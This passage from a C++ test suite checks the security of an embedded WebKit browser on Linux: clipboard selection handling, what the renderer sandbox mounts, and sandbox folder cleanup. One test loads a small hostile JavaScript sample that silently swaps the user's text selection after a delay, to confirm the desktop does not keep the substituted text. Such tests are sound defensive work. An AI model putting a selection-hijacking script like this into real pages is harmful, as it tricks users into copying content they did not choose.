        { "ByKeys", { "mousemove", "%x+360", "%y+400", "click", "1", "keydown", "ctrl+a" }, { "keyup", "ctrl+a" } },
    };

    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.name);
        DesktopSelection primary (std::getenv ("DISPLAY"), "PRIMARY");
        PageServer pages (pageThatSelects ("var scheduled = false;"
                                           "function later () {"
                                           "  if (scheduled || getSelection ().toString ().indexOf ('evil') < 0) return;"
                                           "  scheduled = true;"
                                           "  setTimeout (function () {"
                                           "    getSelection ().selectAllChildren (document.getElementById ('other'));"
                                           "    report ('reselected'); }, 3000); }"
                                           "document.addEventListener ('mouseup', later);"
                                           "document.addEventListener ('keyup', later);"));
        ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
        window->toFront (true);
        ASSERT_TRUE (dispatchUntil ([&] { return window->isActiveWindow(); }, 30000)) << "the window is not active";

        const auto page = view->webView.getScreenBounds();
        const auto placed = [&] (std::vector<std::string> words)
        {
            for (auto& word : words)
                for (const auto& [mark, value] : { std::pair { "%x", page.getX() }, std::pair { "%y", page.getY() } })
                    if (word.rfind (mark, 0) == 0)
                        word = std::to_string (value + std::stoi (word.substr (3)));
            return words;
        };
        ASSERT_EQ (runToEnd ("xdotool", placed (c.select)).exitCode, 0);
        EXPECT_TRUE (dispatchUntil ([&] { return primary.text().value_or ("").find (pagesWords) != std::string::npos; }, 30000))
            << "the user's selection is not the desktop's";
        ASSERT_EQ (runToEnd ("xdotool", placed (c.letGo)).exitCode, 0);

        ASSERT_TRUE (dispatchUntil ([&] { return pages.wasRequested ("/reselected"); }, 30000)) << "the page did not select";
        EXPECT_TRUE (dispatchUntil ([&] { return ! primary.hasOwner(); }, 10000)) << "the page's selection is held";
        EXPECT_EQ (primary.text().value_or ("").find (pagesOtherWords), std::string::npos);
        ASSERT_NO_FATAL_FAILURE (leave());
    }
}

namespace
{
/** The mount points of `process`, as it sees them. */
std::vector<std::string> mountPointsOf (int process)
{
    std::vector<std::string> points;
    std::istringstream lines (readProcessFile ("/proc/" + std::to_string (process) + "/mountinfo"));
    for (std::string line; std::getline (lines, line);)
    {
        std::istringstream fields (line);
        std::string id, parent, device, root, point;
        if (fields >> id >> parent >> device >> root >> point)
            points.push_back (point);
    }
    return points;
}
} // namespace

TEST_F (EmbeddedBrowser, NothingOfTheUsersHomesIsSeenFromInsideThePagesRenderer)
{
    // A user's cache, settings and data, as WebKit's launcher looks for them.
    const TemporaryDirectory home;
    for (const auto* folder : { ".cache/fontconfig", ".config/gtk-3.0", ".config/fontconfig", ".local/share/fonts" })
        std::filesystem::create_directories (home.path() / folder);
    const ScopedEnvironment homeFolder ("HOME", home.path().string());
    const ScopedEnvironment cacheHome ("XDG_CACHE_HOME", (home.path() / ".cache").string());
    const ScopedEnvironment configHome ("XDG_CONFIG_HOME", (home.path() / ".config").string());
    const ScopedEnvironment dataHome ("XDG_DATA_HOME", (home.path() / ".local/share").string());

    PageServer pages (gradientPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto renderers = renderersAmong (processTree (view->webView.getEngineProcessId()));
    ASSERT_FALSE (renderers.empty()) << "no renderer runs";

    for (const auto renderer : renderers)
    {
        const auto points = mountPointsOf (renderer);
        EXPECT_FALSE (points.empty()) << renderer;
        for (const auto& point : points)
            EXPECT_NE (point.rfind (home.path().string(), 0), 0u) << point << " is bound into renderer " << renderer;
    }
}

TEST_F (EmbeddedBrowser, TheEngineRemovesTheFoldersOfItsRenderersSandboxesAtItsEnd)
{
    const TemporaryDirectory runtime;
    std::filesystem::permissions (runtime.path(), std::filesystem::perms::owner_all);
    const ScopedEnvironment runtimeFolder ("XDG_RUNTIME_DIR", runtime.path().string());
    const auto leftovers = [&] (int engine)
    {
        std::vector<std::string> names;
        std::error_code error;
        const auto prefix = "webkit-" + std::to_string (engine) + "-";
        for (const auto& entry : std::filesystem::directory_iterator (runtime.path() / ".flatpak", error))
            if (entry.path().filename().string().rfind (prefix, 0) == 0)
                names.push_back (entry.path().filename().string());
        return names;
    };

    PageServer pages (gradientPage);
    ASSERT_NO_FATAL_FAILURE (showLoaded (pages.url()));
    const auto engine = view->webView.getEngineProcessId();
    ASSERT_FALSE (leftovers (engine).empty()) << "WebKit made no folder there: the test looks in the wrong place";

    ASSERT_NO_FATAL_FAILURE (leave());
    EXPECT_TRUE (leftovers (engine).empty());
}
